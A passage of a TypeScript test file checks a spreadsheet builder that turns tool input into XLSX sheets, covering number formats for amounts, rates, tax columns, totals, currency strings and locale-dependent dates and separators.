      ];
      const sheet = { headers: ["Kind", "Amount", "GST"], rows, totals: ["GST"] };
      const [built] = buildXlsxFromToolInput({ sheets: [sheet] }).worksheets;
      const formats = built!.rows.slice(1).map(({ cells }) => cells[2]?.style);
      expect(formats.map((style) => typeof style === "object" && style.numFmt)).toEqual(
        formats.map(() => "#,##0.00"),
      );
    },
  );

  test("what stands under the rate of a tax is an amount", () => {
    const headers = ["Item", "Net", "VAT 20%"];
    const rows = [
      ["Desk", 1250, "=B2*0.2"],
      ["Lamp", 80, "=B3*0.2"],
    ];
    const [sheet] = buildXlsxFromToolInput({
      sheets: [{ headers, rows, totals: true }],
    }).worksheets;
    for (const [at, value] of [250, 16, 266].entries())
      expect(sheet!.rows[at + 1]!.cells[2]).toMatchObject({ value, style: { numFmt: "#,##0" } });
  });

  test("a share of the total is calculated with the row of totals", () => {
    const rows = [
      ["Rent", "$30", "=B2*2", "=C2/C$4", "=C2/C$4"],
      ["Food", "$10", "=B3*2", "=C3/C$4", "=C3/C$4"],
    ];
    const sheets = [
      { headers: ["Item", "Price", "Cost", "Share", "% of cost"], rows, totals: true },
    ];
    const [sheet] = buildXlsxFromToolInput({ sheets }).worksheets;
    const shares = sheet?.rows.slice(1).map(({ cells }) => cells[3]);
    expect(shares?.map((cell) => cell?.value)).toEqual([0.75, 0.25, 1]);
    for (const share of shares!.slice(0, 2))
      expect(share?.style).toMatchObject({ numFmt: "#,##0.00" });
    const percentages = sheet?.rows.slice(1).map(({ cells }) => cells[4]?.style);
    for (const style of percentages!) expect(style).toMatchObject({ numFmt: "0.0%" });
  });

  test.each([
    [
      {
        records: [
          { a: 1, b: "x" },
          { b: "y", c: 2 },
        ],
      },
      "a|b|c|1|x|y|2",
    ],
    [{ sheets: [{ rows: [["x", "y"]] }] }, "Col 1|Col 2|x|y"],
  ])("%j gives %s", (input, expected) => {
    expect(texts(buildXlsxFromToolInput(input))).toBe(expected);
  });

  test("small results show what they are", () => {
    const rows = [
      ["EUR", 655.957, "=1/B2", "=B2/1000"],
      ["USD", 561.2, "=1/B3", "=B3/1000"],
    ];
    const headers = ["Currency", "Rate", "Inverse", "Thousands"];
    const [sheet] = buildXlsxFromToolInput({ sheets: [{ headers, rows }] }).worksheets;
    const formats = ["#,##0.00000", "#,##0.00"].map((numFmt) => ({ style: { numFmt } }));
    for (const { cells } of sheet!.rows.slice(1)) expect(cells.slice(2)).toMatchObject(formats);
  });

  test("amounts have no more decimals for the margin below them, and their total has those of all", () => {
    const budget = [
      ["Sales", 48_000],
      ["Rent", 1500],
      ["Costs", "=B2*0.98+B3+0.5"],
      ["Margin", "=(B2-B4)/B2"],
    ];
    const costs = [
      ["Glass", 3100],
      ["Duty", "=B2*0.1255"],
    ];
    const { worksheets } = buildXlsxFromToolInput({
      sheets: [
        { headers: ["", "May"], rows: budget },
        { name: "Costs", headers: ["Cost", "May"], rows: costs, totals: ["May"] },
        {
          headers: ["", "May"],
          rows: [
            ["Costs", "=Costs!B4"],
            ["Rate", 383.0512],
          ],
        },
      ],
    });
    const styles = worksheets.map(({ rows }) => rows.slice(1).map(({ cells }) => cells[1]?.style));
    const withFormats = (...codes: string[]) => codes.map((numFmt) => ({ numFmt }));
    expect(styles).toMatchObject([
      withFormats("#,##0", "#,##0", "#,##0.00", "#,##0.0000"),
      withFormats("#,##0", "#,##0.00", "#,##0.00"),
      withFormats("#,##0.00", "#,##0.0000"),
    ]);
  });

  test("rates show all their decimals, and amounts of equal length are no codes", () => {
    const headers = ["Order", "Price (F CFA)", "Rate"];
    const rows = [
      [2001, 15_000, "4.5%"],
      [2002, 25_000, "0.75%"],
    ];
    const [sheet] = buildXlsxFromToolInput({ sheets: [{ headers, rows }] }).worksheets;
    const formats = ["0", "#,##0", "0.00%"].map((numFmt) => ({ style: { numFmt } }));
    for (const { cells } of sheet!.rows.slice(1)) expect(cells).toMatchObject(formats);
  });

  test.each([
    ["$1,250.00", 1250, "$#,##0.00"],
    [" 7% ", 0.07, "0.0%"],
    ["-42", -42, "0"],
    [2.75, 2.75, "#,##0.00"],
    ["0.5", 0.5, "#,##0.00"],
    [52.520008, 52.520008, "#,##0.000000"],
    [1 / 3, 1 / 3, undefined],
    ["007", "007", undefined],
    ["123456789012", 123_456_789_012, "0"],
    ["-$5.00", -5, "$#,##0.00"],
    ["1,234", 1234, "#,##0"],
    ["2026-03-15", 46_096, "m/d/yyyy"],
    ["1.2.3%", "1.2.3%", undefined],
  ])("the value %j becomes %j in the format %s", (raw, value, numFmt) => {
    expect(typedColumns([[raw]])).toEqual([[{ value, numFmt }]]);
  });
});

test.each([
  ["fr-FR", "Due,Amount\n01/01/2027,85.50\n02/01/2027,85.50", "02/01/2027"],
  ["fr-FR", "Due,Amount\n01/01/2027,85.50\n01/15/2027,85.50", ""],
  ["fr-FR", "Date;Montant\n01/01/2027;85,50\n02/01/2027;85,50", ""],
  ["en-GB", "Due,Amount\n01/01/2027,85.50\n02/01/2027,85.50", ""],
])("in %s, the dates of %j may be American: %j", (country, csv, date) => {
  const { locale } = userForms;
  setUserCountry(country);
  onTestFinished(() => setUserCountry(locale));
  expect(/first: (.*?)\./.exec(describeUnclearDates([{ csv }]))?.[1] ?? "").toBe(date);
});

test("a new table takes no price for another that may be a thousandfold", () => {
  const { locale } = userForms;
  setUserCountry("de-DE");
  onTestFinished(() => setUserCountry(locale));
  const build = (price: string) =>
    buildXlsxFromToolInput({ sheets: [{ headers: ["Price"], rows: [[price], ["950 €"]] }] });
  expect(() => build("1,200 €")).toThrow('Write "1200,00 €" or "1,2000 €"');
  for (const price of ["1.200 €", "1200,00 €"])
    expect(build(price).worksheets[0]!.rows[1]!.cells[0]!.value).toBe(1200);
});

test("an amount that is entered later looks like the others of its column", () => {
  const rows = [
    ["Sale", 1250.5, null],
    ["Glue", null, 23.9],
  ];
  const [sheet] = buildXlsxFromToolInput({
    sheets: [{ headers: ["Text", "In", "Out"], rows }],
  }).worksheets;
  const [first, second] = sheet!.rows.slice(1).map(({ cells }) => cells);
  const amount = { numFmt: "#,##0.00" };
  expect([first?.[2]?.style, second?.[1]?.style]).toMatchObject([amount, amount]);

  const formatsOf = (table: unknown[][]) =>
    buildXlsxFromToolInput({ sheets: [{ headers: ["", ""], rows: table }] })
      .worksheets[0]!.rows.slice(1)
      .map(({ cells }) => (cells[1]!.style as { numFmt?: string }).numFmt);
  const form = [
    ["Budget", "5000 €"],
    ["Customer", "Brandt"],
    ["Guests", null],
  ];
  expect(formatsOf(form).at(-1)).toBeUndefined();
  // The total of an empty column does not round what comes.
  const plan = [
    ["Rent", null, 850.5],
    ["Total", "=SUM(B2:B2)", "=SUM(C2:C2)"],
  ];
  expect(formatsOf(plan)).toEqual(["#,##0.00", "#,##0.00"]);
  expect(formatsOf(plan.map((row) => row.slice(0, 2)))).toEqual([undefined, undefined]);
});
